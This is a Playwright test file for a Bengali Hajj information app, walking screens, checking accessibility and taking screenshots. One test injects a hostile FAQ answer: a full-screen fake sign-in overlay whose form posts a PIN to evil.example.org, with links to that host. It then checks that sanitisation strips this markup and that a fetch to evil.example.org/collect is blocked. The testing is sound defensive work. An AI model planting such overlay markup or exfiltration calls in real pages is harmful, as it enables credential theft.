/*
 * Walks one signed-in page through the app, with the tests sharing it through a module variable
 * that beforeAll fills and afterAll closes. Each test starts where the one before left off, so
 * those that open a screen from the home go back to it, and the drawer test leaves the drawer open
 * for the log-out test, which has to come last. openTile and back are the usual way in and out,
 * and shot waits for movement to end before taking a picture. The test with the replaced FAQ
 * answer stands apart: it signs in a page in its own context and leaves the shared one alone.
 */
import { expect, test, type Page } from '@playwright/test';
import { expectAccessible } from './axe';
import { signIn } from './signIn';

// One signed-in session walks the public home, its drawer and every information screen, and ends
// with the log-out. Each screen is checked for accessibility and photographed for review.
test.describe.configure({ mode: 'serial' });

/**
 * The tests must not ask for the page fixture: it would hide this variable and hand them a new
 * page without the session. As the mode is serial, one failure skips the tests after it.
 */
let page: Page;

/**
 * An animation that repeats forever never leaves the running state, so without the check on
 * iterations the wait would time out on a screen with a shimmer.
 */
async function shot(name: string) {
  // Pages slide in; the picture is taken once they stand still (endless shimmers aside).
  await page.waitForFunction(() =>
    document.getAnimations().every((a) => a.playState !== 'running' || a.effect?.getComputedTiming().iterations === Infinity),
  );
  await page.screenshot({ path: `test-results/screens/home-${name}.png` });
}

/**
 * Does not wait for the page to leave. A caller that needs the home at once checks for its heading
 * afterwards; otherwise the next click waits for its own target.
 */
async function back() {
  await page.getByRole('button', { name: 'ফিরে যান' }).click();
}

/**
 * The title is matched as part of a button's name, so it has to fit one tile only, or the click
 * fails. Searching inside the grid keeps equal words elsewhere on the page out of it.
 */
async function openTile(title: string) {
  await page.getByRole('navigation', { name: 'সেবাসমূহ' }).getByRole('button', { name: title }).click();
}

test.beforeAll(async ({ browser }) => {
  // The page and context fixtures cannot be used in beforeAll, so both are made by hand. The route
  // below is set on the context because it must also hold for popups, which are pages of their
  // own.
  const context = await browser.newContext();
  page = await context.newPage();
  // The addresses the screens hand to the browser are answered here, not fetched from the web.
  await page.context().route(/^https:\/\/[^/]*example\.org\//, (route) =>
    route.fulfill({ status: 200, contentType: 'text/html', body: '<title>outside</title>' }),
  );
  // The time is only logged; no limit is checked, so a slow sign-in does not fail here.
  const interactiveMs = await signIn(page);
  console.log(`public home interactive ${interactiveMs.toFixed(0)} ms after the sign-in redirect`);
});

test.afterAll(async () => {
  await page.context().close();
});

test('the public home shows the header, the counts, the grid and the footer', async () => {
  await expect(page.getByRole('button', { name: 'প্রাক-নিবন্ধন স্ট্যাটাস' })).toHaveAttribute('aria-pressed', 'true');
  // Row 1 of the demo counts is government management, row 0 private.
  await expect(page.getByText('৪৫৬৩ জন')).toBeVisible();
  await expect(page.getByText('৮৪২১৭ জন')).toBeVisible();
  await expect(page.getByRole('navigation', { name: 'সেবাসমূহ' }).getByRole('button')).toHaveCount(15);
  await expect(page.getByRole('navigation', { name: 'সেবাসমূহ' }).getByRole('button', { name: 'হজ ২০২৭' })).toBeVisible();
  await expectAccessible(page);
  await shot('dashboard');

  // exact is needed because this name is also the tail of the pre-registration button's name, and
  // a partial match would find both.
  await page.getByRole('button', { name: 'নিবন্ধন স্ট্যাটাস', exact: true }).click();
  await expect(page.getByText('৩৯২১ জন')).toBeVisible();
  await expect(page.getByText('৬১৫৩০ জন')).toBeVisible();
  // The main element scrolls, not the window. It is put back to the top at the end because the
  // next test goes on with the same page.
  await page.getByRole('main').evaluate((main) => main.scrollTo(0, main.scrollHeight));
  await expect(page.getByRole('main').getByText('কারিগরি সহযোগিতায়')).toBeVisible();
  await shot('dashboard-footer');
  await page.getByRole('main').evaluate((main) => main.scrollTo(0, 0));
});

test('back on the home asks before leaving, and "না" keeps the home', async () => {
  await page.goBack();
  const dialog = page.getByRole('dialog', { name: 'যাচাই' });
  await expect(dialog).toBeVisible();
  await expectAccessible(page);
  await shot('exit-dialog');
  await dialog.getByRole('button', { name: 'না' }).click();
  await expect(dialog).toHaveCount(0);
  await expect(page.getByRole('heading', { name: 'yondel BD' })).toBeVisible();
});

test('news, forms, laws and the Hajj and Umrah guide list their documents', async () => {
  // In order: the tile's caption, the heading of the screen it opens, the picture's name and the
  // text of a document listed there. Caption and heading are kept apart because they can differ,
  // as for news and forms.
  const screens: [string, string, string, string][] = [
    ['নিউজ/নোটিশ', 'নিউজ', 'news', 'Pre-registration for the coming season opens'],
    ['ফরম', 'ফরমস', 'forms', 'প্রাক-নিবন্ধন আবেদন ফরম'],
    ['আইন ও বিধি', 'আইন ও বিধি', 'law', 'হজ ব্যবস্থাপনা নীতিমালা'],
    ['হজ ও উমরাহ সহায়িকা', 'হজ ও উমরাহ সহায়িকা', 'haj-omra', 'ইহরাম বাঁধার নিয়ম'],
  ];
  for (const [tile, title, name, firstItem] of screens) {
    await openTile(tile);
    await expect(page.getByRole('heading', { name: title, exact: true })).toBeVisible();
    await expect(page.getByText(firstItem, { exact: true }).first()).toBeVisible();
    await expectAccessible(page);
    await shot(name);
    await back();
    // Waiting for the home here keeps the next round from looking for its tile while this screen
    // is still leaving.
    await expect(page.getByRole('heading', { name: 'yondel BD' })).toBeVisible();
  }
});

test('a news headline shows only its English section, and its icon opens the document', async () => {
  await openTile('নিউজ/নোটিশ');
  // The first item's title holds both sections; its card shows the English one and the date only.
  await expect(page.getByRole('main').getByRole('listitem').first()).toHaveText(
    /^Pre-registration for the coming season opens\d{4}-\d{2}-\d{2}$/,
  );
  // The wait starts before the click and is awaited after it; started later, it could miss a popup
  // that opens at once.
  const opened = page.waitForEvent('popup');
  await page.getByRole('button', { name: 'পিডিএফ খুলুন: Pre-registration for the coming season opens' }).first().click();
  expect((await opened).url()).toMatch(/\/documents\/news-\d+\.pdf$/);
  await back();
});

test('important links open with "https://" only in front of addresses without a scheme', async () => {
  await openTile('গুরুত্বপূর্ণ লিংক');
  await expect(page.getByRole('heading', { name: 'গুরুত্বপূর্ণ লিংক' })).toBeVisible();
  await expectAccessible(page);
  await shot('important-links');
  for (const [caption, address] of [
    ['হজ পোর্টাল', 'https://portal.example.org/'],
    ['ই-ভিসা যাচাই', 'https://visa.example.org/check'],
  ]) {
    const opened = page.waitForEvent('popup');
    await page.getByRole('link', { name: caption }).click();
    const popup = await opened;
    // The browser writes an address in its parsed form, where a bare host gains a closing slash.
    // That is why the first expected address ends in one.
    expect(popup.url()).toBe(address);
    await popup.close();
  }
  await back();
});

test('the FAQ page shows the Bengali question and a sanitised answer', async () => {
  await page.evaluate(() => window.__app!.pushNamed('/faqScreen'));
  await expect(page.getByRole('heading', { name: 'জিজ্ঞাসা' })).toBeVisible();
  await expect(page.getByRole('heading', { name: 'হজের জন্য কারা প্রাক-নিবন্ধন করতে পারেন?' })).toBeVisible();
  const answer = page.locator('article');
  await expect(answer).toContainText('প্রাক-নিবন্ধনের জন্য জাতীয় পরিচয়পত্র');
  await expect(answer).not.toContainText('See the Bengali answer');
  // This looks at the markup left in the answer, the title check after it at an effect: that title
  // would mean a script had run. count() does not wait, so it comes after the text checks, which
  // show that the answer is there.
  expect(await answer.locator('script, [onclick], a[href^="javascript:"]').count()).toBe(0);
  expect(await page.title()).not.toBe('hacked');
  // Cleaning the answer must not cost it its colours. The computed value is compared, so the check
  // holds however the colour reaches the element.
  await expect(answer.locator('.foo')).toHaveCSS('color', 'rgb(255, 0, 0)');
  await expectAccessible(page);
  await shot('faq');

  const opened = page.waitForEvent('popup');
  await answer.getByRole('link', { name: 'অনলাইনে আরও পড়ুন' }).click();
  expect((await opened).url()).toBe('https://portal.example.org/faq');
  await back();
});

test('a hostile FAQ answer cannot cover the app bar, leave the app or send anything', async ({ browser }) => {
  // A context of its own keeps the replaced answer out of the shared session and makes the page
  // count below start from one. Routes belong to their context, so the outside addresses have to
  // be answered again here.
  const context = await browser.newContext();
  const hostile = await context.newPage();
  await context.route(/^https:\/\/[^/]*example\.org\//, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<title>outside</title>' }));
  await signIn(hostile);
  // The class names of whatever the app itself lays over the whole page, borrowed by the answer.
  const coveringClasses = await hostile.evaluate(() =>
    [...document.querySelectorAll('body *')]
      .filter((el) => ['fixed', 'absolute'].includes(getComputedStyle(el).position))
      .filter((el) => el.getBoundingClientRect().width >= window.innerWidth && el.getBoundingClientRect().height >= window.innerHeight)
      .map((el) => el.getAttribute('class') ?? '')
      .join(' '),
  );
  // With no class to borrow, the answer could not imitate a covering layer and the checks below
  // would prove little.
  expect(coveringClasses).not.toBe('');
  // Each piece has its check below: the covering block and its form in the element count and the
  // app bar test, the SVG link and the image map in the taps, the video in the search for
  // autoplay.
  const answer =
    `<div class="${coveringClasses}" id="root" style="position:fixed;inset:0;z-index:99999;background:#fff">` +
    '<h1>সাইন ইন করুন</h1><form action="https://evil.example.org/"><input type="password" name="pin"><button>সাইন ইন</button></form></div>' +
    '<svg width="300" height="80" aria-label="svg"><a xlink:href="https://evil.example.org/svg"><rect width="300" height="80" fill="blue"/></a></svg>' +
    '<img src="/assets/icon.svg" alt="map" width="300" height="80" usemap="#m"><map name="m"><area shape="rect" coords="0,0,300,80" href="https://evil.example.org/map" alt="area"></map>' +
    '<video autoplay muted src="/none.mp4"></video>';
  // Has to be in place before the FAQ screen is pushed, since that is when the list is requested.
  // The real request is still made, so its status is kept and only the body is swapped.
  await hostile.route(/HAJ_WEB_FAQ_LIST/, async (route) => {
    const response = await route.fetch();
    await route.fulfill({ response, json: { success: true, responseCode: 200, message: 'ok', data: [{ post_title: '[:bn]প্রশ্ন[:]', post_content: `[:bn]${answer}` }] } });
  });
  await hostile.evaluate(() => window.__app!.pushNamed('/faqScreen'));
  const article = hostile.locator('article');
  await expect(article.getByRole('heading', { name: 'সাইন ইন করুন' })).toBeVisible();
  // The heading check above must come first: count() reads the page at once, and an article not
  // yet filled would also give 0.
  expect(await article.locator('form, input, button, map, area, video[autoplay], [id], [style]').count()).toBe(0);

  // The app bar is still what is drawn at its own place, and its back arrow still works (once the
  // page has finished sliding in).
  await hostile.waitForFunction(() => document.getAnimations().every((a) => a.playState !== 'running'));
  const bar = hostile.getByRole('heading', { name: 'জিজ্ঞাসা' });
  // Asks the browser which element is drawn at the heading's centre. For a box at x 100, y 10, 200
  // wide and 20 high, that is the point 200, 20. A layer over the bar would be returned instead,
  // and it does not lie inside the header.
  const onTop = await bar.evaluate((heading) => {
    const box = heading.getBoundingClientRect();
    const top = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2);
    return top !== null && heading.closest('header')!.contains(top);
  });
  expect(onTop).toBe(true);

  // Taps on the SVG shape and the image map keep the app where it is.
  const address = hostile.url();
  await article.locator('svg').click();
  await article.getByRole('img', { name: 'map' }).click();
  // A navigation that does not happen gives no event to wait for, so a short pause lets a late one
  // show before the address and the page count are read.
  await hostile.waitForTimeout(300);
  expect(hostile.url()).toBe(address);
  expect(context.pages()).toHaveLength(1);

  // The page may connect only to its own servers, whatever markup gets into it.
  const policy = await hostile.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("script-src 'self'");
  // Both outcomes become a word, so a refused request comes back as a value instead of making
  // evaluate throw.
  const sent = await hostile.evaluate(() => fetch('https://evil.example.org/collect').then(() => 'sent', () => 'blocked'));
  expect(sent).toBe('blocked');
  await hostile.screenshot({ path: 'test-results/screens/home-faq-hostile.png' });
  await context.close();
});

test('the package screen shows page 1 of the season document', async () => {
  await openTile('হজ প্যাকেজ');
  await expect(page.getByRole('heading', { name: 'হজ্জ প্যাকেজ' })).toBeVisible();
  const firstPage = page.getByRole('img', { name: 'পৃষ্ঠা 1' });
  // The canvas can be in the page before anything is drawn on it, so the pixels may be read only
  // after this mark is set.
  await expect(firstPage).toHaveAttribute('data-rendered', 'true', { timeout: 20_000 });
  const inked = await firstPage.evaluate((canvas: HTMLCanvasElement) => {
    const { data } = canvas.getContext('2d')!.getImageData(0, 0, canvas.width, canvas.height);
    let dark = 0;
    // Each pixel takes four bytes: red, green, blue, alpha. A black one (0, 0, 0, 255) counts; a
    // white one fails the red test, and an untouched one (0, 0, 0, 0) fails the alpha test. A
    // blank page therefore gives 0, whether white or never drawn.
    for (let i = 0; i < data.length; i += 4) if (data[i] < 128 && data[i + 3] > 0) dark += 1;
    return dark;
  });
  expect(inked).toBeGreaterThan(100);
  await expectAccessible(page);
  await shot('haj-package');

  const opened = page.waitForEvent('popup');
  await page.getByRole('button', { name: 'ডাউনলোড' }).click();
  const download = await opened;
  expect(download.url()).toMatch(/\/documents\/hajj-package-2027\.pdf$/);
  await download.close();
  await back();
  await expect(page.getByRole('heading', { name: 'yondel BD' })).toBeVisible();
});

test('the drawer shows the signed-in person and opens settings and account deletion', async () => {
  await page.getByRole('button', { name: 'মেনু' }).click();
  // A locator is looked up anew at each use, so this one still finds the drawer after other
  // screens have opened and closed above it. It has no name, so no second dialog may match along
  // with it.
  const drawer = page.getByRole('dialog');
  await expect(drawer.getByText('Demo Hajj User')).toBeVisible();
  await expect(drawer.getByText('Mobile: 8801712345678')).toBeVisible();
  await expectAccessible(page);
  await shot('drawer');

  await drawer.getByRole('button', { name: 'সেটিংস' }).click();
  await expect(page.getByRole('heading', { name: 'সেটিংস' })).toBeVisible();
  await page.getByRole('radio', { name: 'ডার্ক থিম' }).check();
  await expectAccessible(page);
  await shot('settings');
  await back();

  // The drawer is still open under the settings screen.
  await expect(drawer.getByText('Demo Hajj User')).toBeVisible();
  await drawer.getByRole('button', { name: 'ডিলিট অ্যাকাউন্ট' }).click();
  await expect(page.getByRole('heading', { name: 'Delete Account' })).toBeVisible();
  // The word is filled in for the picture, but the way out is Cancel: the log-out test still needs
  // this session and the open drawer.
  await page.getByRole('textbox', { name: 'DELETE' }).fill('DELETE');
  await expectAccessible(page);
  await shot('delete-account');
  await page.getByRole('button', { name: 'Cancel' }).click();
  await expect(drawer.getByText('Demo Hajj User')).toBeVisible();
});

test('log-out from the drawer forgets the sign-in and starts again at the splash', async () => {
  // Nothing opens the menu here; the drawer is the one the test before left open, so this test
  // cannot run alone.
  const drawer = page.getByRole('dialog');
  await drawer.getByRole('button', { name: 'আনসাবস্ক্রাইব' }).click();
  await expect(page.getByRole('button', { name: 'Skip' })).toBeVisible({ timeout: 20_000 });
  // One entry means the screens of the old session are gone from the stack, so going back cannot
  // reach them.
  expect(await page.evaluate(() => window.__app!.stackSize())).toBe(1);
  // Capacitor's Preferences plugin keeps its web entries in localStorage under this prefix; other
  // keys are left out. None may remain, so a preference meant to outlive the log-out would break
  // this check. It is read before Skip moves the app on.
  const stored = await page.evaluate(() => Object.keys(localStorage).filter((k) => k.startsWith('CapacitorStorage.')));
  expect(stored).toEqual([]);
  await page.getByRole('button', { name: 'Skip' }).click();
  await expect(page.getByRole('button', { name: 'লগইন' })).toBeVisible();
  await shot('after-logout');
});
